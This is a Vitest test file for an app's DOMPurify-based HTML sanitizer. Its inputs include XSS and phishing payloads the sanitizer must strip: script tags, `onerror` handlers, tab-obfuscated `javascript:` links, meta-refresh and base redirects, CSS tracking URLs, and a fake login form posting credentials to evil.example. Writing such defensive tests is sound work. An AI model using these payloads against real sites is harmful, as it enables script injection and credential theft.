// @vitest-environment jsdom
// DOMPurify needs a faithful HTML parser; happy-dom's differs on exactly the hostile cases.
import { describe, expect, it } from 'vitest';
import { sanitize } from './sanitize.ts';

/**
 * The order matters: the hook sets `target` first and `rel` second, and the tests compare
 * serialised text.
 */
const BESIDE = 'target="_blank" rel="noopener noreferrer"';

describe('sanitize', () => {
  // Input and output must be identical, so the samples are already written as the serialiser
  // writes them: double quotes, an explicit `tbody`, declarations joined by "; ". The formatting
  // sample uses `data-style` because a plain `style` would come back renamed. The app's own
  // picture passes despite plain http, as its origin equals that of the page. The "#", mail and
  // phone links gain no `target`, since `leavesApp` is false for them.
  it.each([
    ['paragraphs and line breaks', '<p>Woda<br>źródlana</p><hr>'],
    ['headings', '<h2>Dostawa</h2><h3>Terminy</h3>'],
    ['lists', '<ul><li>jeden</li></ul><ol start="2"><li>dwa</li></ol>'],
    ['emphasis', '<p><strong>ważne</strong>, <b>gruby</b>, <em>kursywa</em>, <i>pochyły</i>, <u>podkreślony</u></p>'],
    ['a table', '<table><thead><tr><th>Produkt</th></tr></thead><tbody><tr><td colspan="2">Woda</td></tr></tbody></table>'],
    ['alignment, colours, weight, slant and lines', '<p data-style="text-align: center; color: #0d6eaa; background-color: rgb(255, 240, 200); font-weight: 700; font-style: italic; text-decoration: underline">promocja</p>'],
    ['an old-style alignment', '<p align="right">podpis</p>'],
    ['a picture over https', '<img src="https://cdn.example.pl/woda.jpg" alt="Woda" width="200">'],
    ['a picture of the app itself', '<img src="http://localhost:3000/img/woda.svg" alt="Woda">'],
    ['a consent link with its page id', '<a href="#" id="regulamin">Regulamin</a>'],
    ['an e-mail and a phone link', '<a href="mailto:biuro@example.pl">napisz</a> <a href="tel:226543210">zadzwoń</a>'],
  ])('keeps %s', (_case, html) => {
    expect(sanitize(html)).toBe(html);
  });

  // The link split by a tab depends on DOMPurify removing whitespace before it tests an address.
  // Against the raw text, `SCHEMES` would read "java" followed by a tab as an address without a
  // scheme and accept it; with the tab gone, "javascript:" matches no alternative. Both links lose
  // `href` but keep their text, and the last hook then leaves them without a `target`.
  it.each([
    ['a script', '<p>Woda</p><script>window.hacked = 1</script>', '<p>Woda</p>'],
    ['an event handler', '<img src="https://a.example/a.png" onerror="window.hacked = 1">', '<img src="https://a.example/a.png">'],
    ['a javascript: link', '<a href="javascript:alert(1)">kliknij</a>', '<a>kliknij</a>'],
    ['a javascript: link split by a tab', '<a href="java&#x09;script:alert(1)">kliknij</a>', '<a>kliknij</a>'],
    ['an iframe', '<iframe src="https://evil.example"></iframe><b>ok</b>', '<b>ok</b>'],
    ['an object', '<object data="https://evil.example/x.swf"></object><b>ok</b>', '<b>ok</b>'],
    ['an svg with a script', '<svg><script>window.hacked = 1</script></svg><b>ok</b>', '<b>ok</b>'],
    ['a base address', '<base href="https://evil.example/"><b>ok</b>', '<b>ok</b>'],
    ['a meta refresh', '<meta http-equiv="refresh" content="0;url=https://evil.example"><b>ok</b>', '<b>ok</b>'],
  ])('removes %s', (_case, html, expected) => {
    expect(sanitize(html)).toBe(expected);
  });

  it.each([
    ['a style sheet', '<style>header { display: none }</style><p>Woda</p>', '<p>Woda</p>'],
    ['a style sheet in a body', '<p>Woda</p><div><style>* { color: red }</style></div>', '<p>Woda</p><div></div>'],
    ['a fixed layer over the screen', '<div style="position: fixed; inset: 0; z-index: 9999; background: white">Zaloguj ponownie</div>', '<div>Zaloguj ponownie</div>'],
    ['a picture pulled in by CSS', '<p style="background-image: url(https://evil.example/track.png)">x</p>', '<p>x</p>'],
    ['url() hidden in a colour', '<p style="background-color: url(https://evil.example/t.png)">x</p>', '<p>x</p>'],
    ['a CSS expression', '<p style="color: expression(alert(1))">x</p>', '<p>x</p>'],
    ['an escaped property name', '<p style="posit\\ion: fixed; color: red">x</p>', '<p data-style="color: red">x</p>'],
    ['a declaration smuggled in a comment', '<p style="color: red /* ; position: fixed */">x</p>', '<p>x</p>'],
    ['layout among formatting', '<p style="TEXT-ALIGN: center; top: 0; width: 100vw; color: red !important">x</p>', '<p data-style="text-align: center">x</p>'],
    ['the toolkit classes that cover the screen', '<div class="fixed-full z-max bg-white">x</div>', '<div>x</div>'],
    ['layout in a style that another attribute hides', '<p title="a>b" style="position: fixed; color: red">x</p>', '<p title="a>b" data-style="color: red">x</p>'],
    ['a style data attribute the server writes', '<p data-style="position: fixed; color: red">x</p>', '<p data-style="color: red">x</p>'],
  ])('drops %s', (_case, html, expected) => {
    // Two samples reach the check by other routes. In `title="a>b"` the pattern of `renameStyles`
    // ends the tag at the quoted ">", so the `style` behind it is not renamed and the
    // `beforeSanitizeAttributes` hook copies it instead. A `data-style` already in the server's
    // text goes through `allowedStyle` like a renamed one.
    expect(sanitize(html)).toBe(expected);
  });

  // DOMPurify normally keeps the text inside a tag it removes. `DROPPED_WITH_CONTENT` prevents
  // that for controls; without it "Zaloguj" and "Zapłać" would remain as loose text. The popover
  // and hidden samples are different: their elements are allowed, so just the attributes go and
  // the text stays visible.
  it.each([
    ['a password form posting elsewhere', '<p>Sesja wygasła</p><form action="https://evil.example/steal" method="post"><input name="email"><input type="password" name="password"><button>Zaloguj</button></form>', '<p>Sesja wygasła</p>'],
    ['a lone input', '<p>Kod: <input value="123"></p>', '<p>Kod: </p>'],
    ['a button with a form action', '<button formaction="https://evil.example">Zapłać</button><b>ok</b>', '<b>ok</b>'],
    ['a select and a text area', '<select><option>1</option></select><textarea>x</textarea><b>ok</b>', '<b>ok</b>'],
    ['a dialog', '<dialog open><p>Wygrałeś!</p></dialog><b>ok</b>', '<b>ok</b>'],
    ['a popover', '<div popover="manual" id="promo">Wygrałeś!</div>', '<div id="promo">Wygrałeś!</div>'],
    ['a popover control', '<a popovertarget="promo" href="#">pokaż</a>', '<a href="#">pokaż</a>'],
    ['a hidden or inert mark', '<p hidden inert aria-hidden="true">x</p>', '<p>x</p>'],
  ])('drops the controls of %s', (_case, html, expected) => {
    expect(sanitize(html)).toBe(expected);
  });

  // The decision rests on the resolved URL, not on the text. The URL parser drops the tab in
  // "ht\ttps:", lowercases "HTTPS:" and gives "//evil.example/x" the scheme of the page, so all
  // three resolve to another origin. "/regulamin.pdf" shares the origin but not the path, and
  // would replace the app's document as well. A server's own `target` and `rel` are missing from
  // `ATTRIBUTES`, so they are gone before the hook writes its pair at the end of the tag.
  it.each([
    ['an https site', '<a href="https://example.pl">strona</a>', `<a href="https://example.pl" ${BESIDE}>strona</a>`],
    ['a tab hidden in the scheme', '<a href="ht&#x09;tps://evil.example">strona</a>', `<a href="ht\ttps://evil.example" ${BESIDE}>strona</a>`],
    ['a scheme in capitals', '<a href="HTTPS://evil.example">strona</a>', `<a href="HTTPS://evil.example" ${BESIDE}>strona</a>`],
    ['an address without a scheme', '<a href="//evil.example/x">strona</a>', `<a href="//evil.example/x" ${BESIDE}>strona</a>`],
    ['a page of the app\'s own site', '<a href="/regulamin.pdf">regulamin</a>', `<a href="/regulamin.pdf" ${BESIDE}>regulamin</a>`],
    ['a target the server set to the app\'s window', '<a href="https://evil.example" target="_self">strona</a>', `<a href="https://evil.example" ${BESIDE}>strona</a>`],
    ['a target to the top window', '<a href="https://evil.example" target="_top" rel="opener">strona</a>', `<a href="https://evil.example" ${BESIDE}>strona</a>`],
    ['an image map area', '<map name="m"><area href="https://evil.example" target="_self" shape="rect" coords="0,0,9,9"></map>', `<map name="m"><area href="https://evil.example" shape="rect" coords="0,0,9,9" ${BESIDE}></map>`],
    ['an area without a scheme', '<map name="m"><area href="//evil.example"></map>', `<map name="m"><area href="//evil.example" ${BESIDE}></map>`],
  ])('opens beside the app %s', (_case, html, expected) => {
    expect(sanitize(html)).toBe(expected);
  });

  // "#/faq" differs from the current address in its hash alone, which `leavesApp` ignores, so the
  // link stays in the window. The server's `target` is still stripped, and here the hook puts none
  // back.
  it.each([
    ['a link within the app', '<a href="#/faq" target="_blank">FAQ</a>', '<a href="#/faq">FAQ</a>'],
    ['a phone link', '<a href="tel:226543210" target="_top">zadzwoń</a>', '<a href="tel:226543210">zadzwoń</a>'],
    ['a link without an address', '<a target="_top" name="top">góra</a>', '<a name="top">góra</a>'],
  ])('keeps no server target on %s', (_case, html, expected) => {
    expect(sanitize(html)).toBe(expected);
  });

  // The inline sample needs the app's own hook: DOMPurify by default accepts `data:` in the `src`
  // of an image. `isPictureSource` refuses it because its protocol is not https and its origin is
  // not that of the page.
  it.each([
    ['over plain http', '<p>a</p><img src="http://tracker.example/p.gif">'],
    ['as inline data', '<p>a</p><img src="data:image/svg+xml;base64,PHN2Zz48L3N2Zz4=">'],
    ['without an address', '<p>a</p><img alt="x">'],
  ])('drops a picture %s', (_case, html) => {
    // The whole element goes, not just its address, so no broken picture is left in the text.
    expect(sanitize(html)).toBe('<p>a</p>');
  });

  it('drops the other sources of a picture, which no one checks', () => {
    // `srcset` falls because `ATTRIBUTES` does not list it. `isPictureSource` reads `src` alone,
    // so a listed `srcset` would bring in addresses that skip the https rule.
    expect(sanitize('<img src="https://a.example/a.jpg" srcset="http://tracker.example/p.gif 2x">')).toBe('<img src="https://a.example/a.jpg">');
  });

  // Missing content leaves through the first return, before any parsing, so a caller may pass a
  // text that has not arrived yet.
  it('gives the empty text for nothing', () => {
    expect(sanitize(undefined)).toBe('');
    expect(sanitize(null)).toBe('');
  });
});
